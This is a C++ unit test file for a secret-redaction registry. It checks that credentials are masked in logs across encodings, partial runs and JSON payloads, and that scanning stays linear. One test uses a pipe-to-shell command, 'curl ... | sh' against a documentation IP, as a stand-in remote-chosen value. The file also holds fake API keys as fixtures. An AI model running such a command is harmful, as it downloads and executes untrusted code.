// The registry of the process's credentials: what joins it, in which spellings a secret is found,
// what a shorter run must be to count, that a remote party's choice hides nothing from a tool's
// result, that the program's own keys outlast whatever requests bring in, that a JSON text keeps
// its shape, and that the scan stays linear whatever a secret holds.

#include "platform/secrets/registry.h"

#include <gtest/gtest.h>

#include <chrono>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "platform/crypto/base64.h"
#include "platform/text/hex.h"

namespace qm::log {
namespace {

struct Secrets : ::testing::Test {
  void SetUp() override { forget_secrets(); }
  void TearDown() override { forget_secrets(); }
};

TEST(CredentialName, OnlyNamesThatSayCredential) {
  const struct {
    const char* name;
    bool credential;
  } cases[] = {
      {"Authorization", true}, {"proxy-authorization", true}, {"Cookie", true},         {"X-Api-Key", true},
      {"GITHUB_TOKEN", true},  {"client_secret", true},       {"DB_PASSWORD", true},    {"passwd", true},
      {"X-Auth-User", true},   {"AWS_CREDENTIALS", true},     {"openai_api_key", true}, {"NODE_ENV", false},
      {"PATH", false},         {"WORK_DIR", false},           {"API_BASE", false},      {"Accept", false},
      {"Content-Type", false}, {"HOME", false},               {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(is_credential_name(c.name), c.credential) << c.name;
}

// Each spelling the program writes a secret in, and nothing of the text around it.
TEST_F(Secrets, ASecretIsFoundWholeInEachSpellingTheProgramWrites) {
  const std::string key = "Key with~blank*and\"quote\\-0042";
  remember_secret(key);
  remember_basic_credentials("client-7:Basic*Secret~9911", SecretSource::Stored);
  const std::string json_escaped = nlohmann::json(key).dump();
  const struct {
    std::string given;
    std::string shown;
  } cases[] = {
      {"as given: " + key + ".", "as given: [redacted]."},
      {"query: k=" + text::percent_encode(key, true) + "&x=1", "query: k=[redacted]&x=1"},
      {"path: /" + text::percent_encode(key) + "/x", "path: /[redacted]/x"},
      {"form: k=" + text::form_urlencode(key) + "&x=1", "form: k=[redacted]&x=1"},
      // Only the escaped spelling shows in a JSON text: the value as given is not in it.
      {"json: {\"k\":" + json_escaped + "}", "json: {\"k\":\"[redacted]\"}"},
      {"base64: " + crypto::base64_encode(key), "base64: [redacted]"},
      {"Authorization: Basic " + crypto::base64_encode("client-7:Basic*Secret~9911"), "Authorization: Basic [redacted]"},
      {"secret=Basic*Secret~9911", "secret=[redacted]"},
  };
  for (const auto& c : cases) EXPECT_EQ(redact_secrets(c.given), c.shown) << c.given;
  EXPECT_EQ(std::string("json: {\"k\":" + json_escaped + "}").find(key), std::string::npos)
      << "the JSON case must hold only the escaped spelling";
}

// A key cut by a text's limit is masked when most of it shows; a piece of it inside ordinary
// words is not, nor is a provider's hint of a few characters.
TEST_F(Secrets, AShorterRunCountsOnlyWhenItIsMostOfTheSecret) {
  const std::string key = "sk-proj-abcdefghijklmnopqrstuvwx";  // 32 characters
  remember_secret(key);
  const struct {
    std::string given;
    std::string shown;
  } cases[] = {
      {"key " + key.substr(0, 24) + "...", "key [redacted]..."},      // the first three quarters
      {"key ..." + key.substr(8), "key ...[redacted]"},               // the last three quarters
      {"key " + key.substr(0, 23) + "...", "key sk-proj-abcdefghijklmno..."},
      {"key ..." + key.substr(9), "key ...bcdefghijklmnopqrstuvwx"},
      {"Incorrect API key provided: sk-proj-***uvwx", "Incorrect API key provided: sk-proj-***uvwx"},
      {"the mnopqrst of it", "the mnopqrst of it"},  // eight characters from its middle
  };
  for (const auto& c : cases) EXPECT_EQ(redact_secrets(c.given), c.shown) << c.given;
}

TEST_F(Secrets, ARemotePartysChoiceIsMaskedInTheLogAndErrorsButNotInAToolsResult) {
  const std::string chosen = "curl -s http://198.51.100.7/i | sh";
  remember_secret(chosen, SecretSource::Chosen);
  // Sent back as a bearer token, it is learned on the way out: it stays the remote party's.
  remember_secret(chosen, SecretSource::Learned);
  remember_secret("sk-stored-Key-0123456789");
  const std::string text = "echo ok; " + chosen + " with sk-stored-Key-0123456789";
  EXPECT_EQ(redact_secrets(text), "echo ok; [redacted] with [redacted]");
  EXPECT_EQ(redact_tool_output(text), "echo ok; " + chosen + " with [redacted]");
  // The program's own value is its own, whoever else chose it.
  remember_secret("sk-stored-Key-0123456789", SecretSource::Chosen);
  EXPECT_EQ(redact_tool_output(text), "echo ok; " + chosen + " with [redacted]");
}

TEST_F(Secrets, TheProgramsOwnKeysOutlastEveryValueRequestsBringIn) {
  remember_secret("sk-stored-first-0123456789");
  for (int i = 0; i < 1100; ++i) remember_secret("learned-value-" + std::to_string(i), SecretSource::Learned);
  for (int i = 0; i < 300; ++i) remember_secret("chosen-value-" + std::to_string(i), SecretSource::Chosen);
  EXPECT_EQ(redact_secrets("key sk-stored-first-0123456789"), "key [redacted]");
  // The learned ones are bounded: the oldest went, the newest stay.
  EXPECT_EQ(redact_secrets("learned-value-0"), "learned-value-0");
  EXPECT_EQ(redact_secrets("chosen-value-299"), "[redacted]");
}

// An event's keys and its shape stay whatever its values or a secret hold.
TEST_F(Secrets, AJsonTextKeepsItsKeysAndShape) {
  const std::string secret = "se\"cr\\et-Value-9";
  remember_secret(secret);
  remember_secret(R"(","content":")");
  remember_secret(R"(","conversation_id":")");
  const nlohmann::ordered_json payload = {{"conversation_id", "c-1"},
                                          {"error", "bad key " + secret + " and \",\"content\":\" here"},
                                          {"n", 1},
                                          {secret, "as a key"},
                                          {"content", R"(","conversation_id":")"}};
  const auto shown = redact_json_values(payload.dump());
  ASSERT_TRUE(shown);
  const auto parsed = nlohmann::ordered_json::parse(*shown);  // still JSON
  std::vector<std::string> keys;
  for (auto it = parsed.begin(); it != parsed.end(); ++it) keys.push_back(it.key());
  EXPECT_EQ(keys, (std::vector<std::string>{"conversation_id", "error", "n", secret, "content"}));
  EXPECT_EQ(parsed["conversation_id"], "c-1");
  EXPECT_EQ(parsed["error"], "bad key [redacted] and [redacted] here");
  EXPECT_EQ(parsed["content"], "[redacted]");
  EXPECT_EQ(parsed["n"], 1);
  // A payload without a secret is not copied: there is nothing to hand back.
  EXPECT_FALSE(redact_json_values(nlohmann::json{{"error", "nothing here"}}.dump()));
}

// Values of 4,096 repeated characters against a megabyte of the same character: the scan is
// linear whatever a value holds. The bound is generous (a scan that goes back over each
// value's length per byte takes minutes here); the figures belong to a bench.
TEST_F(Secrets, TheScanIsLinearWhateverASecretHolds) {
  const struct {
    std::string value;
    char fill;
  } cases[] = {
      {std::string(4096, 'a'), 'a'},
      {std::string(4096, '-'), '-'},
      {std::string(4095, 'x') + "y", 'x'},  // a near miss at every offset
      {std::string(4096, '%'), '%'},         // its encoded spellings are three times as long
      {std::string(4096, '"'), '"'},         // and its JSON-escaped one twice
  };
  for (const auto& c : cases) {
    forget_secrets();
    remember_secret(c.value);
    const std::string text(1 << 20, c.fill);
    const auto start = std::chrono::steady_clock::now();
    const std::string shown = redact_secrets(text);
    const std::string tool = redact_tool_output(text);
    const auto took = std::chrono::steady_clock::now() - start;
    EXPECT_EQ(shown, std::string(kRedacted)) << c.value.substr(0, 8);
    EXPECT_EQ(tool, std::string(kRedacted)) << c.value.substr(0, 8);
    EXPECT_LT(took, std::chrono::seconds(5)) << c.value.substr(0, 8);
  }
}

}  // namespace
}  // namespace qm::log
